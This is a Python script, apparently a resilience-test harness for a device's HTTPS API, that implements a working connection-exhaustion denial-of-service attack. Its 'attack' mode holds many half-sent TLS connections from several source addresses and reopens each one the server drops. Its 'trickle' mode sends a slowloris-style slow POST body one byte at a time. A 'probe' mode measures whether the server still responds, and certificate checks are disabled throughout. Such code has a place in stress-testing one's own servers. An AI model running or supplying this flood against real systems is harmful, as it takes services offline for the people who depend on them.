#!/usr/bin/env python3
"""Two sides of a connection-table flood against a running copy's HTTPS server.

  connection_flood.py attack HOST PORT --sources A,B,... --per-source N --seconds S
      From every source address, N TLS connections that finish their handshake, send one
      byte of a request and then wait; each one that the server drops is made again at once.
      Prints what happened as one JSON line at the end.

  connection_flood.py trickle HOST PORT --sources A,B,... --per-source N --seconds S
      From every source address, N TLS connections that each send the whole header of a
      `register` POST announcing a body of --length bytes, then one byte of that body every
      --every seconds; each one that the server drops is made again at once.

  connection_flood.py probe HOST PORT --count N --interval S --timeout T
      N requests for the device's info, each on a new connection, one every S seconds (or at
      once after the previous answer came, if that took longer); one JSON line per request and
      a summary line {"answered": K, "asked": N}.

Uses only the standard library. The server's certificate is self-signed: it is not checked.
"""

import argparse
import asyncio
import json
import ssl
import sys
import time

INFO_PATH = "/api/skiffra/v2/info"


def client_context():
    context = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    return context


async def flood_one(host, port, source, context, deadline, stats, first, keep):
    """Connects again and again until the deadline: sends `first`, counts the connection held,
    then awaits keep(reader, writer), which returns when the server has let go of it."""
    while time.monotonic() < deadline:
        stats["attempts"] += 1
        writer = None
        holding = False
        try:
            reader, writer = await asyncio.wait_for(
                asyncio.open_connection(host, port, ssl=context, local_addr=(source, 0)),
                timeout=max(0.1, deadline - time.monotonic()))
            stats["handshakes"] += 1
            writer.write(first)
            await writer.drain()
            holding = True
            stats["held"] += 1
            if await keep(reader, writer):
                stats["dropped"] += 1
        except asyncio.TimeoutError:
            pass
        except (OSError, ssl.SSLError, ConnectionError):
            if holding:
                stats["dropped"] += 1
            else:
                stats["refused"] += 1
                # A refused connect comes back at once; do not spin on it.
                await asyncio.sleep(0.005)
        finally:
            if holding:
                stats["held"] -= 1
            if writer is not None:
                writer.close()


async def hold_one(host, port, source, context, deadline, stats):
    async def keep(reader, writer):
        # Waits until the server drops the connection, or the attack ends.
        await asyncio.wait_for(reader.read(65536),
                               timeout=max(0.1, deadline - time.monotonic()))
        return True

    await flood_one(host, port, source, context, deadline, stats, b"G", keep)


async def trickle_one(host, port, source, context, deadline, stats, length, every):
    head = ("POST /api/skiffra/v2/register HTTP/1.1\r\nhost: %s\r\n"
            "content-type: application/json\r\ncontent-length: %d\r\n\r\n" % (host, length))

    async def keep(reader, writer):
        sent = 0
        while time.monotonic() < deadline and sent < length:
            try:
                # Anything the server says (an answer, its close) ends this one.
                await asyncio.wait_for(reader.read(65536),
                                       timeout=min(every, max(0.1, deadline - time.monotonic())))
                break
            except asyncio.TimeoutError:
                writer.write(b"{")
                await writer.drain()
                sent += 1
        return time.monotonic() < deadline

    await flood_one(host, port, source, context, deadline, stats, head.encode(), keep)


async def attack(args):
    context = client_context()
    deadline = time.monotonic() + args.seconds
    stats = {"attempts": 0, "handshakes": 0, "held": 0, "dropped": 0, "refused": 0}
    sources = [s for s in args.sources.split(",") if s]
    if args.mode == "trickle":
        tasks = [asyncio.create_task(trickle_one(args.host, args.port, source, context, deadline,
                                                 stats, args.length, args.every))
                 for source in sources for _ in range(args.per_source)]
    else:
        tasks = [asyncio.create_task(hold_one(args.host, args.port, source, context, deadline,
                                              stats))
                 for source in sources for _ in range(args.per_source)]
    samples = []
    while time.monotonic() < deadline:
        await asyncio.sleep(1)
        samples.append(stats["held"])
    await asyncio.gather(*tasks, return_exceptions=True)
    stats["held_per_second"] = samples
    print(json.dumps(stats), flush=True)


def probe_once(host, port, timeout, context):
    import http.client
    started = time.monotonic()
    connection = http.client.HTTPSConnection(host, port, timeout=timeout, context=context)
    try:
        connection.request("GET", INFO_PATH)
        response = connection.getresponse()
        body = response.read()
        ok = response.status == 200 and b"fingerprint" in body
        return ok, response.status, time.monotonic() - started
    except (OSError, ssl.SSLError, ConnectionError) as error:
        return False, type(error).__name__, time.monotonic() - started
    finally:
        connection.close()


def probe(args):
    context = client_context()
    answered = 0
    next_at = time.monotonic()
    for index in range(args.count):
        now = time.monotonic()
        if next_at > now:
            time.sleep(next_at - now)
        next_at = time.monotonic() + args.interval
        ok, status, took = probe_once(args.host, args.port, args.timeout, context)
        answered += ok
        print(json.dumps({"probe": index + 1, "ok": ok, "status": status,
                          "seconds": round(took, 3)}), flush=True)
    print(json.dumps({"answered": answered, "asked": args.count}), flush=True)


def main():
    parser = argparse.ArgumentParser()
    sub = parser.add_subparsers(dest="mode", required=True)
    a = sub.add_parser("attack")
    a.add_argument("host")
    a.add_argument("port", type=int)
    a.add_argument("--sources", required=True)
    a.add_argument("--per-source", type=int, default=40)
    a.add_argument("--seconds", type=float, default=30)
    t = sub.add_parser("trickle")
    t.add_argument("host")
    t.add_argument("port", type=int)
    t.add_argument("--sources", required=True)
    t.add_argument("--per-source", type=int, default=64)
    t.add_argument("--seconds", type=float, default=30)
    t.add_argument("--length", type=int, default=1000000)
    t.add_argument("--every", type=float, default=10)
    p = sub.add_parser("probe")
    p.add_argument("host")
    p.add_argument("port", type=int)
    p.add_argument("--count", type=int, default=15)
    p.add_argument("--interval", type=float, default=0.2)
    p.add_argument("--timeout", type=float, default=3)
    args = parser.parse_args()
    if args.mode in ("attack", "trickle"):
        asyncio.run(attack(args))
    else:
        probe(args)
    return 0


if __name__ == "__main__":
    sys.exit(main())
